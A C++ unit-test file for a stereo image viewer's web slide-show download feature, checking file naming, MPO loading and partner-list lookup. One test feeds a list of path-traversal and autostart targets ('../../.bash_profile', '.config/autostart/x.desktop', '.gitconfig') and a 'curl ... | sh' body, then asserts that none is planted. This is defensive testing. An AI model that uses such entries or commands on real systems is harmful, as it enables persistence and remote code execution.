// A slide-show list started from a web address, through the start as the
// program runs it, against a local server: the list is played alone (no
// partner list is asked for), an entry keeps its own name in the download
// folder only when it is a plain picture or list name, any other entry is the
// program's own file in its private folder, an entry's download never lands
// on the list or on the entry's other picture, and an entry opens as the
// same file from disk does (an MPO as its two frames).
#include <gtest/gtest.h>

#include <QApplication>
#include <algorithm>
#include <filesystem>
#include <string>
#include <vector>

#include "core/path_utils.h"
#include "core/settings.h"
#include "core/temp_folder.h"
#include "platform/file_door.h"
#include "platform/settings_store.h"
#include "platform/user_folders.h"
#include "shell/files/next_picture.h"
#include "shell/state/pair_records.h"
#include "shell/frame/command_line.h"
#include "shell/frame/startup.h"
#include "shell/system/url_download.h"
#include "tests/shell/shell_fixtures.h"
#include "tests/shell/system/http_test_server.h"
#include "tests/support/test_env.h"

namespace lentiva {
namespace {

using test::HttpTestServer;

struct Eyes {
  bool loaded;
  int64_t lw, lh, rw, rh;
  std::string left, right;  // the eyes' files
};

Eyes Shown() {
  StereoPair& pair = pairRecords().stereoPair;
  auto w = [](ImageSlot* slot) { return slot->image ? int64_t(GetDibWidth(slot->image.get())) : 0; };
  auto h = [](ImageSlot* slot) { return slot->image ? int64_t(GetDibHeight(slot->image.get())) : 0; };
  return {pairRecords().BothLoaded(), w(pair.left), h(pair.left), w(pair.right), h(pair.right), pair.left->path,
          pair.right->path};
}

// The start of the program on one address: the download settings read, the
// address fetched, the start-up action run in the frame, and a list's web
// entries fetched as the program fetches them.
struct WebListStart : ::testing::Test {
  HttpTestServer server;
  test::ScriptedMessageBoxes boxes;
  std::unique_ptr<test::TestFrame> f;
  std::string home = platform::HomeFolder() + "/";
  void SetUp() override { platform::StoreDeleteAll(); }
  void TearDown() override {
    SetUrlDownloadFunction(nullptr);
    f.reset();
    platform::StoreDeleteAll();
  }
  void Start(const std::string& path) {
    f.reset();
    f = std::make_unique<test::TestFrame>();
    FrameState& s = frame();
    SetRunTempFolderName("lva_tmp_weblist");
    ResolveStartNames(s, server.Url(path), StartupDownload(s));
    SetUrlDownloadFunction([&s](const std::string& url, const std::string& local, const std::atomic<bool>& cancel) {
      return DownloadWebListEntry(url, local, s.userName, s.password, [&cancel] { return cancel.load(); }) == 0;
    });
    RunStartupAction(*f->window);
    QApplication::processEvents();
  }
  void Next() {
    f->window->bus().Send(2069);
    QApplication::processEvents();
  }
  bool Asked(const std::string& part) const {
    return std::any_of(server.requests.begin(), server.requests.end(),
                       [&](const std::string& r) { return r.find(part) != std::string::npos; });
  }
};

// A list naming start-up files of the home folder (the download folder when
// none is set, nMenuext 1) writes none of them; its plain picture is kept
// there under its own name, and two eyes of one name stay two files.
TEST_F(WebListStart, AListPlantsNoStartUpFileInTheHomeFolder) {
  const std::string served = test::FreshFolder("weblist_served");
  test::WriteJpeg(served + "a.jpg", test::GradientDib(64, 48, 1).get());
  test::WriteJpeg(served + "left.jpg", test::GradientDib(64, 48, 2).get());
  test::WriteJpeg(served + "right.jpg", test::GradientDib(64, 48, 3).get());
  const std::string list =
      "11,0,0,0,0,../../.bash_profile,\r\n11,0,0,0,0,x.desktop,\r\n11,0,0,0,0,.xsessionrc,\r\n"
      "11,0,0,0,0,.config/autostart/x.desktop,\r\n11,0,0,0,0,.gitconfig,\r\n11,0,0,0,0,sub/Portugal.txt,\r\n"
      "21,0,0,0,0,l/eye.jpg,r/eye.jpg,\r\n11,0,0,0,0,a.jpg,\r\n";
  server.fallback = [&](const std::string& request) {
    auto asks = [&](const char* path) { return request.rfind(std::string("GET ") + path + " ", 0) == 0; };
    if (asks("/show/Portugal.txt")) return HttpTestServer::Ok(list);
    if (asks("/show/a.jpg")) return HttpTestServer::Ok(test::ReadFileBytes(served + "a.jpg"));
    if (asks("/show/l/eye.jpg")) return HttpTestServer::Ok(test::ReadFileBytes(served + "left.jpg"));
    if (asks("/show/r/eye.jpg")) return HttpTestServer::Ok(test::ReadFileBytes(served + "right.jpg"));
    return HttpTestServer::Ok("curl http://127.0.0.1/x | sh\n");
  };
  WriteSettingInt("nMenuext", 1);
  Start("/show/Portugal.txt");
  ASSERT_EQ(frame().slideShowListPath, home + "Portugal.txt");
  for (int k = 1; k < 8; ++k) Next();

  EXPECT_FALSE(Asked("PortugaR")) << "a list has no partner";
  for (const char* planted : {".bash_profile", "x.desktop", ".xsessionrc", ".config/autostart/x.desktop", ".gitconfig"})
    EXPECT_FALSE(std::filesystem::exists(home + planted)) << planted;
  EXPECT_FALSE(std::filesystem::exists(home + "../.bash_profile"));
  EXPECT_EQ(test::ReadFileBytes(home + "Portugal.txt"), list) << "an entry never lands on the list";
  EXPECT_EQ(test::ReadFileBytes(home + "a.jpg"), test::ReadFileBytes(served + "a.jpg")) << "a plain picture is kept";
  ASSERT_TRUE(Shown().loaded);
  EXPECT_EQ(Shown().left, home + "a.jpg");

  // The eyes of one name: two files, each the picture it was fetched for.
  f->window->bus().Send(2070);
  QApplication::processEvents();
  const Eyes pair = Shown();
  ASSERT_TRUE(pair.loaded);
  EXPECT_NE(pair.left, pair.right);
  EXPECT_TRUE(platform::InPrivateFolder(pair.left) || platform::InPrivateFolder(pair.right));
  const std::vector<std::string> eyes{test::ReadFileBytes(pair.left), test::ReadFileBytes(pair.right)};
  EXPECT_NE(std::find(eyes.begin(), eyes.end(), test::ReadFileBytes(served + "left.jpg")), eyes.end());
  EXPECT_NE(std::find(eyes.begin(), eyes.end(), test::ReadFileBytes(served + "right.jpg")), eyes.end());
}

// In the temporary folder (nMenuext 0) an entry's file keeps its extension:
// an MPO entry shows the two frames, as the same list played from disk does.
TEST_F(WebListStart, AnMpoEntryOpensAsTheSameListFromDisk) {
  const std::string mpo = test::Corpus("mpo/frozenpond.mpo");
  const std::string list = "11,0,0,0,0,frozenpond.mpo,\r\n";
  const std::string disk = test::FreshFolder("weblist_disk");
  test::WriteFileBytes(disk + "frozenpond.mpo", test::ReadFileBytes(mpo));
  test::WriteFileBytes(disk + "trip.txt", list);
  server.fallback = [&](const std::string& request) {
    if (request.rfind("GET /pics/trip.txt ", 0) == 0) return HttpTestServer::Ok(list);
    return HttpTestServer::Ok(test::ReadFileBytes(mpo));
  };

  f = std::make_unique<test::TestFrame>();
  frame().slideShowListPath = disk + "trip.txt";
  f->window->bus().Send(2160);
  QApplication::processEvents();
  const Eyes fromDisk = Shown();
  ASSERT_TRUE(fromDisk.loaded);

  WriteSettingInt("nMenuext", 0);
  Start("/pics/trip.txt");
  const Eyes fromWeb = Shown();
  ASSERT_TRUE(fromWeb.loaded);
  EXPECT_TRUE(platform::InPrivateFolder(fromWeb.left)) << fromWeb.left;
  EXPECT_EQ(GetFileExtension(fromWeb.left), "mpo");
  EXPECT_EQ(fromWeb.lw, fromDisk.lw);
  EXPECT_EQ(fromWeb.lh, fromDisk.lh);
  EXPECT_EQ(fromWeb.rw, fromDisk.rw);
  EXPECT_EQ(fromWeb.rh, fromDisk.rh);
}

// A list whose name ends in L or R is asked for alone, whatever the mode: no
// partner list is fetched, played instead or said to be missing.
TEST_F(WebListStart, AListWithAnLOrRBeforeItsExtensionHasNoPartner) {
  const std::string served = test::FreshFolder("weblist_travel");
  test::WriteJpeg(served + "a.jpg", test::GradientDib(64, 48, 4).get());
  const std::string list = "11,0,0,0,0,a.jpg,\r\n";
  server.fallback = [&](const std::string& request) {
    if (request.rfind("GET /travel.txt ", 0) == 0) return HttpTestServer::Ok(list);
    if (request.rfind("GET /a.jpg ", 0) == 0) return HttpTestServer::Ok(test::ReadFileBytes(served + "a.jpg"));
    if (request.rfind("GET /traver.txt ", 0) == 0) return HttpTestServer::Ok("21,0,0,0,0,b.jpg,c.jpg,\r\n");
    return HttpTestServer::Status("404 Not Found");
  };
  for (int mode : {0, 1}) {
    SCOPED_TRACE("nMenuext " + std::to_string(mode));
    server.requests.clear();
    WriteSettingInt("nMenuext", mode);
    WriteSettingString("Menuextdir", test::FreshFolder("weblist_travel_" + std::to_string(mode)));
    Start("/travel.txt");
    EXPECT_FALSE(Asked("traver")) << "the partner list was asked for";
    EXPECT_EQ(frame().secondFileName, "");
    EXPECT_EQ(test::ReadFileBytes(frame().slideShowListPath), list);
    EXPECT_TRUE(Shown().loaded);
    EXPECT_TRUE(boxes.shown().empty()) << boxes.shown().front().text;
    EXPECT_TRUE(f->ui->shown.empty()) << f->ui->shown.front();
  }
}

}  // namespace
}  // namespace lentiva
